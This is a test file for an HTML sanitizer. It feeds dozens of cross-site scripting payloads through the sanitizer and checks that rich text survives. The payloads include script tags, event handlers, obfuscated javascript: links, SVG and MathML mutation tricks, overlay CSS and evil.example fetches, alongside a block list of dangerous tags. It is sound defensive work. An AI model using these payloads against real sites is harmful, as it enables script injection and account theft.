// @vitest-environment jsdom
// Server HTML that tries to run script, open other addresses or build forms comes out
// harmless; the rich text the back ends really send keeps its formatting.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/app/sanitize'
import { screenCases } from './screen-cases.mjs'

const dangerousTags = [
  'script',
  'style',
  'iframe',
  'frame',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'meta',
  'base',
  'link',
  'template',
  'noscript',
  'use',
  'animate',
  'set',
  'foreignobject',
]
const addressAttributes = [
  'href',
  'xlink:href',
  'src',
  'action',
  'formaction',
  'srcset',
  'poster',
  'background',
  'data',
  'ping',
]

/** what must hold for any output: no dangerous element, no handler, no address that is not http(s) or relative */
function harmless(html: string): string[] {
  const box = document.createElement('div')
  box.innerHTML = html
  const faults: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (dangerousTags.includes(tag)) faults.push(`<${tag}>`)
    for (const a of el.attributes) {
      const name = a.name.toLowerCase()
      if (name.startsWith('on')) faults.push(`${tag} ${name}`)
      const scheme = /^\s*[a-z][a-z0-9+.\-\s]*:/i.test(a.value) && !/^\s*https?:/i.test(a.value)
      if (addressAttributes.includes(name) && (scheme || /^\s*[/\\]{2}/.test(a.value)))
        faults.push(`${tag} ${name}=${a.value}`)
    }
    if (tag === 'a' && el.getAttribute('target') && !/noopener/.test(el.getAttribute('rel') ?? ''))
      faults.push('a target without noopener')
  }
  return faults
}

const hostile: [string, string, string][] = [
  ['script', '<script>alert(1)</script><b>粗</b>', '粗'],
  ['script in upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>正文', '正文'],
  ['image error handler', '<img src=x onerror=alert(1)>你好', '你好'],
  ['event handler on a paragraph', '<p onclick="steal()" onmouseover=alert(1)>段落</p>', '段落'],
  ['details toggle', '<details open ontoggle=alert(1)><summary>展开</summary>内容</details>', '内容'],
  ['javascript link', '<a href="javascript:alert(1)">点我</a>', '点我'],
  ['javascript link in mixed case with spaces', '<a href="  JaVaScRiPt:alert(1)">点我</a>', '点我'],
  ['javascript link hidden by entities', '<a href="&#106;&#97;vascript&colon;alert(1)">点我</a>', '点我'],
  ['javascript link split by a tab', '<a href="java&#x09;script:alert(1)">点我</a>', '点我'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">点我</a>', '点我'],
  ['data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>', '点我'],
  ['app scheme link', '<a href="intent://scan/#Intent;scheme=zxing;end">打开</a>', '打开'],
  ['file link', '<a href="file:///etc/passwd">文件</a>', '文件'],
  ['protocol-relative link', '<a href="//evil.example/">外链</a>', '外链'],
  ['new window without opener guard', '<a href="https://www.corvant.example/" target="_blank">官网</a>', '官网'],
  ['svg script', '<svg><script>alert(1)</script><circle r="5"></circle></svg>图', '图'],
  ['svg load handler', '<svg onload=alert(1)><rect width="10" height="10"></rect></svg>图', '图'],
  ['svg link by xlink', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="15">点</text></a></svg>', '点'],
  [
    'svg link by xlink to another host without a scheme',
    '<svg><a xlink:href="//evil.example/"><text x="0" y="15">点</text></a></svg>',
    '点',
  ],
  [
    'svg animate turning a link into script',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text x="0" y="15">点</text></a></svg>',
    '点',
  ],
  [
    'svg use of an outside document',
    '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCc+PC9zdmc+#x"></use></svg>图',
    '图',
  ],
  [
    'svg foreign object',
    '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>图',
    '图',
  ],
  [
    'math link',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">公式</maction></math>',
    '公式',
  ],
  [
    'nested forms',
    '<form action="https://evil.example/"><form><input name="pwd" type="password"><button formaction="javascript:alert(1)">提交</button></form></form>表单',
    '表单',
  ],
  [
    'form fields alone',
    '<input autofocus onfocus=alert(1)><textarea>文本</textarea><select><option>选项</option></select>',
    '',
  ],
  [
    'frames and plugins',
    '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">内容',
    '内容',
  ],
  [
    'style sheet',
    '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">正文',
    '正文',
  ],
  [
    'base and refresh',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">正文',
    '正文',
  ],
  ['template content', '<template><img src=x onerror=alert(1)></template>正文', '正文'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">正文</p></noscript>', ''],
  [
    'math and style mutation',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    '',
  ],
  ['comment break-out', '<!--><img src=x onerror=alert(1)>-->正文', '正文'],
  ['image from javascript', '<img src="javascript:alert(1)">图', '图'],
  ['image set from javascript', '<img srcset="javascript:alert(1) 1x">图', '图'],
  [
    'video poster from javascript',
    '<video poster="javascript:alert(1)" src="https://v.corvant.example/a.mp4"></video>视频',
    '视频',
  ],
]

describe('sanitizeHtml against hostile HTML', () => {
  it.each(hostile)('%s', (_name, html, text) => {
    const out = sanitizeHtml(html)
    expect(harmless(out)).toEqual([])
    if (text) expect(out).toContain(text)
  })

  it('is checked by a test that spots every sample as it comes', () => {
    expect(hostile.filter(([, html]) => harmless(html).length === 0).map(([name]) => name)).toEqual([])
  })

  it.each([null, undefined, 42, {}, ['<b>x</b>'], ''])('gives empty text for %j', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('sanitizeHtml keeps real rich text', () => {
  it.each([
    [
      'paragraphs and emphasis',
      '<p>2026年<strong>小微企业</strong>所得税<em>减半</em>征收，<u>详见附件</u>。</p><p><br></p>',
    ],
    [
      'coloured and sized text',
      '<p style="text-align: center;"><span style="color: rgb(253, 47, 55); font-size: 18px;">重要通知</span></p>',
    ],
    [
      'headings and lists',
      '<h3>申报条件</h3><ol><li>在本市注册登记；</li><li>上年度营业收入不低于500万元。</li></ol><ul><li>材料一</li></ul>',
    ],
    [
      'table',
      '<table border="1"><thead><tr><th>项目</th><th>金额</th></tr></thead><tbody><tr><td>补贴</td><td>￥20,000.00</td></tr></tbody></table>',
    ],
    ['pictures', '<p><img src="https://img.corvant.example/policy/2026/01.png" alt="政策图解" width="100%"></p>'],
    ['a relative picture', '<img src="/static/images/icon/loadImg.png">'],
    ['quote and code', '<blockquote>企业信用是企业的第二张身份证。</blockquote><pre>400-023-0520</pre>'],
  ])('%s', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('keeps web links and guards the ones that open a new window', () => {
    const out = sanitizeHtml(
      '<a href="https://www.corvant.example/policy?id=21&amp;from=app" target="_blank">查看原文</a> <a href="/pages/x">站内</a>',
    )
    const box = document.createElement('div')
    box.innerHTML = out
    const [outside, inside] = box.querySelectorAll('a')
    expect(outside.getAttribute('href')).toBe('https://www.corvant.example/policy?id=21&from=app')
    expect(outside.getAttribute('rel')).toBe('noopener noreferrer')
    expect(inside.getAttribute('href')).toBe('/pages/x')
  })
})

describe('styles of server HTML stay inside the content', () => {
  const styleOf = (html: string) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    return box.firstElementChild?.getAttribute('style') ?? null
  }
  it.each([
    [
      'a block fixed over the whole app',
      'position: fixed; inset: 0; z-index: 99999; background-color: #fff;',
      'background-color: #fff;',
    ],
    ['a layer above the app', 'z-index: 10; color: red;', 'color: red;'],
    ['a picture from an address', 'background: url(https://evil.example/x.png); color: #333;', 'color: #333;'],
    [
      'a border picture',
      'border-image: url(https://evil.example/b.png) 30; border: 1px solid #ccc;',
      'border: 1px solid #ccc;',
    ],
    ['a list picture', 'list-style: url(https://evil.example/dot.png); padding-left: 2em;', 'padding-left: 2em;'],
    ['the window’s size', 'width: 100vw; height: 100vh; max-width: 100%;', 'max-width: 100%;'],
    [
      'a margin that pulls it over the bar',
      'margin-top: -400px; margin: 0 -2em; margin-bottom: 12px;',
      'margin-bottom: 12px;',
    ],
    ['a moved block', 'transform: translateY(-300px); top: 0; left: 0; font-size: 16px;', 'font-size: 16px;'],
    ['a name split by a comment', 'posi/**/tion: fixed; color: blue;', 'color: blue;'],
    ['an escaped address', 'background-color: \\75rl(x); text-align: center;', 'text-align: center;'],
    ['computed values', 'width: calc(100vw + 10px); height: var(--x); line-height: 1.8;', 'line-height: 1.8;'],
    ['a hidden or see-through page', 'display: none; opacity: 0; visibility: hidden; pointer-events: none;', null],
    [
      'text that a reader sees',
      'font-weight: bold; font-style: italic; text-decoration: underline; text-indent: 2em;',
      'font-weight: bold; font-style: italic; text-decoration: underline; text-indent: 2em;',
    ],
    [
      'table cells',
      'border: 1px solid #ddd; padding: 4px 8px; vertical-align: middle; white-space: nowrap; width: 30%;',
      'border: 1px solid #ddd; padding: 4px 8px; vertical-align: middle; white-space: nowrap; width: 30%;',
    ],
  ])('%s', (_, style, kept) => {
    expect(styleOf(`<p style="${style}">正文</p>`)).toBe(kept)
  })
})

describe('SVG attributes of server HTML', () => {
  const rectOf = (attributes: string) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(`<svg><rect width="10" height="10" ${attributes}></rect></svg>`)
    return box.querySelector('rect')!
  }
  it.each([
    ['an address', 'fill="url(https://evil.example/p.svg#p)"', null],
    ['an address in capitals', 'filter="URL(https://evil.example/f.svg#f)"', null],
    ['a protocol-relative address', 'mask="url(//evil.example/m.svg#m)"', null],
    ['a relative address', 'clip-path="url(/x.svg#c)"', null],
    ['a fragment beside an address', 'fill="url(#g) url(https://evil.example/p.svg#p)"', null],
    ['an escaped name', 'marker-start="\\75 rl(https://evil.example/k.svg#k)"', null],
    ['a part of the content', 'fill="url(#gradient)"', 'url(#gradient)'],
    ['a quoted part of the content', 'stroke="url(\'#line-1\')"', "url('#line-1')"],
    ['a colour', 'fill="#fd2f37"', '#fd2f37'],
  ])('%s', (_, attribute, kept) => {
    const name = attribute.slice(0, attribute.indexOf('='))
    expect(rectOf(attribute).getAttribute(name)).toBe(kept)
  })
})

describe('media of server HTML', () => {
  it.each([
    ['a video', '<video autoplay muted loop src="https://v.corvant.example/a.mp4"></video>'],
    ['an audio', '<audio autoplay src="https://v.corvant.example/a.mp3"></audio>'],
    ['a video in capitals', '<VIDEO AUTOPLAY="autoplay" src="https://v.corvant.example/a.mp4"></VIDEO>'],
  ])('%s never plays by itself', (_, html) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    const media = box.querySelector('video, audio')
    expect(media).not.toBeNull()
    expect(media!.hasAttribute('autoplay')).toBe(false)
  })
})

describe('the cases that try to dress up as the app, as markup', () => {
  it.each(screenCases)('$name', ({ id, html, expect: outcome }) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    const el = box.querySelector('#' + id) as HTMLElement
    expect(el).not.toBeNull()
    const style = el.getAttribute('style') ?? ''
    expect(style).not.toMatch(/position|z-index|transform|vw|vh|-\d/)
    if (outcome === 'paused') expect(el.hasAttribute('autoplay')).toBe(false)
    // nothing of the content names the picture's address any more, in a style or an attribute
    if (outcome === 'no-fetch') expect(box.innerHTML).not.toContain('evil.example')
  })
})
